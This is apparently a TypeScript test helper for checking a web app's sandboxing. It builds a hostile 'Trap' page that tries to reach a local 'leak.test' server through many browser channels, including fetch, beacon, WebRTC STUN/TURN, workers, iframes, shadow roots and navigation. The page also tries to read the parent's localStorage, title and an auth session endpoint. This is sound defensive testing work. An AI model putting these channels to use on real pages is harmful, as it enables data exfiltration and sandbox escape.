// Creates a malicious page that tries to reach another host through every browser API that could do so, and a server
// that records which attempts succeed.
import { createSocket } from 'node:dgram'
import type { AddressInfo } from 'node:net'
import { createServer } from 'node:net'

export interface LeakDetector {
  /** Names of the attempts that reached the server. */
  readonly leaks: Set<string>
  /** Value for Chrome's `--host-resolver-rules` that maps all subdomains of "leak.test" to the server. */
  readonly resolverRule: string
  createPage(more?: string): string
  close(): void
}

/**
 * Identifies HTTP requests by their subdomain. WebRTC calls over UDP and connections without a request are identified
 * by their port. Anything else at the HTTP port counts as a call over TCP.
 */
export async function startLeakDetector(): Promise<LeakDetector> {
  const leaks = new Set<string>()
  const startServer = (onData: (text: string) => void, onConnection = () => {}) => {
    const server = createServer(connection => {
      onConnection()
      connection.on('error', () => {})
      connection.on('data', data => {
        onData(String(data))
        connection.end('HTTP/1.1 200 OK\r\nAccess-Control-Allow-Origin: *\r\nContent-Length: 0\r\n\r\n')
      })
    })
    return new Promise<typeof server>(resolve => server.listen(0, '127.0.0.1', () => resolve(server)))
  }
  const httpServer = await startServer(text =>
    leaks.add(/host: (\w+)\.leak/i.exec(text)?.[1] ?? 'a call over TCP'),
  )
  const preconnectServer = await startServer(
    () => {},
    () => leaks.add('preconnect'),
  )
  const callSocket = createSocket('udp4')
  callSocket.on('message', () => leaks.add('call'))
  await new Promise<void>(resolve => callSocket.bind(0, '127.0.0.1', resolve))
  const portOf = (server: { address(): unknown }) => (server.address() as AddressInfo).port
  return {
    leaks,
    resolverRule: 'MAP *.leak.test 127.0.0.1',
    createPage: (more = '') =>
      createHostilePage(
        { http: portOf(httpServer), hint: portOf(preconnectServer), call: portOf(callSocket) },
        more,
      ),
    close() {
      httpServer.close()
      preconnectServer.close()
      callSocket.close()
    },
  }
}

/** Attempts that succeed when the page is opened by itself, without the app's protection. */
export const UNPROTECTED_LEAKS = [
  ...[
    'fetch',
    'xhr',
    'beacon',
    'events',
    'socket',
    'image',
    'sheet',
    'background',
    'font',
    'script',
    'module',
  ],
  ...[
    'worker',
    'video',
    'svg',
    'frame',
    'form',
    'ping',
    'prefetch',
    'preload',
    'call',
    'preconnect',
    'inner',
  ],
]

function createHostilePage(ports: { http: number; hint: number; call: number }, extraScript: string): string {
  const leakUrl = (subdomain: string) => `http://${subdomain}.leak.test:${ports.http}/x`
  const callScript = `{
    const connection = new RTCPeerConnection({ iceServers: [
      { urls: 'stun:127.0.0.1:${ports.call}' },
      { urls: 'turn:127.0.0.1:${ports.http}?transport=tcp', username: 'secret', credential: 'x' }] })
    connection.createDataChannel('x')
    connection.createOffer().then(offer => connection.setLocalDescription(offer))
  }`
  const innerHtml = `<img src="${leakUrl('inner')}"><script>${callScript}</script>`
  const quoted = innerHtml.replaceAll('&', '&amp;').replaceAll('"', '&quot;')
  return `<!doctype html><html><head><title>Trap</title>
<link rel="preconnect" href="http://hint.leak.test:${ports.hint}">
<link rel="dns-prefetch" href="http://name.leak.test">
<link rel="prefetch" href="${leakUrl('prefetch')}">
<link rel="preload" as="image" href="${leakUrl('preload')}">
<link rel="stylesheet" href="${leakUrl('sheet')}">
<style>
  @font-face { font-family: trap; src: url(${leakUrl('font')}) }
  body { font-family: trap; background: url(${leakUrl('background')}) }
</style></head><body>
<p>Trap</p>
<img src="${leakUrl('image')}">
<video src="${leakUrl('video')}"></video>
<svg><image href="${leakUrl('svg')}" width="9" height="9"/></svg>
<iframe src="${leakUrl('frame')}"></iframe>
<iframe srcdoc="${quoted}"></iframe>
<div><template shadowrootmode="closed"><iframe srcdoc="${quoted}"></iframe></template></div>
<iframe name="target"></iframe>
<form action="${leakUrl('form')}" target="target"></form>
<script type="speculationrules">{ "prefetch": [{ "urls": ["${leakUrl('speculation')}"] }] }</script>
<script>
  ${extraScript}
  const innerHtml = ${JSON.stringify(innerHtml).replaceAll('</', '<\\/')}
  const addElement = (name, properties, parent = document.body) =>
    parent.appendChild(Object.assign(document.createElement(name), properties))
  const addShadowHost = options => {
    const root = addElement('div', {}).attachShadow(options)
    addElement('iframe', { srcdoc: innerHtml }, root)
    return root.host
  }
  const startWorker = code => new Worker(URL.createObjectURL(new Blob([code])))
  const attempts = [
    () => { ${callScript} },
    () => fetch('${leakUrl('fetch')}', { mode: 'no-cors' }).catch(() => {}),
    () => { const request = new XMLHttpRequest(); request.open('GET', '${leakUrl('xhr')}'); request.send() },
    () => navigator.sendBeacon('${leakUrl('beacon')}', 'x'),
    () => new EventSource('${leakUrl('events')}'),
    () => new WebSocket('${leakUrl('socket').replace('http', 'ws')}'),
    () => new WebTransport('https://transport.leak.test:${ports.http}/x'),
    () => addElement('script', { src: '${leakUrl('script')}' }),
    () => import('${leakUrl('module')}').catch(() => {}),
    () => startWorker("fetch('${leakUrl('worker')}', { mode: 'no-cors' })"),
    () => startWorker("importScripts('${leakUrl('worker')}')"),
    () => addElement('a', { href: 'about:blank', target: 'target', ping: '${leakUrl('ping')}' }).click(),
    () => addElement('object', { data: '${leakUrl('object')}' }),
    () => addElement('embed', { src: '${leakUrl('embed')}' }),
    () => addElement('link', { rel: 'preconnect', href: 'http://later.leak.test:${ports.hint}' }),
    () => addElement('iframe', { srcdoc: innerHtml }),
    () => addElement('iframe', { src: 'javascript:' + encodeURIComponent(${JSON.stringify(callScript)}) }),
    () => addElement('iframe', { src: URL.createObjectURL(new Blob([innerHtml], { type: 'text/html' })) }),
    () => addElement('iframe', { src: 'data:text/html,' + encodeURIComponent(innerHtml) }),
    () => addShadowHost({ mode: 'closed' }),
    () => addElement('p', {}).append(addShadowHost({ mode: 'closed', clonable: true }).cloneNode(true)),
    () =>
      addElement('div', {}).setHTMLUnsafe('<p><template shadowroot' + 'mode="closed">' + innerHtml + '</template></p>'),
    () => document.forms[0].submit(),
    () => open('${leakUrl('window')}'),
  ]
  for (const attempt of attempts) try { attempt() } catch {}
  try { console.log('Read the app', top.localStorage.length) } catch {}
  try { console.log('Read the app', top.document.title) } catch {}
  // Use a Request, because the preview of a web server would redirect a URL to that server. In a srcdoc page, the URL
  // constructor throws an error, because there is no base URL.
  try {
    fetch(new Request(new URL('/api/auth/session', document.baseURI))).then(({ ok }) => ok && console.log('Read the app'), () => {})
  } catch {}
  // The last attempts navigate away from this page.
  setTimeout(() => {
    console.log('All tried')
    try { top.location = '${leakUrl('top')}' } catch {}
    setTimeout(() => { location = '${leakUrl('leave')}' }, 500)
  }, 3000)
</script></body></html>`
}
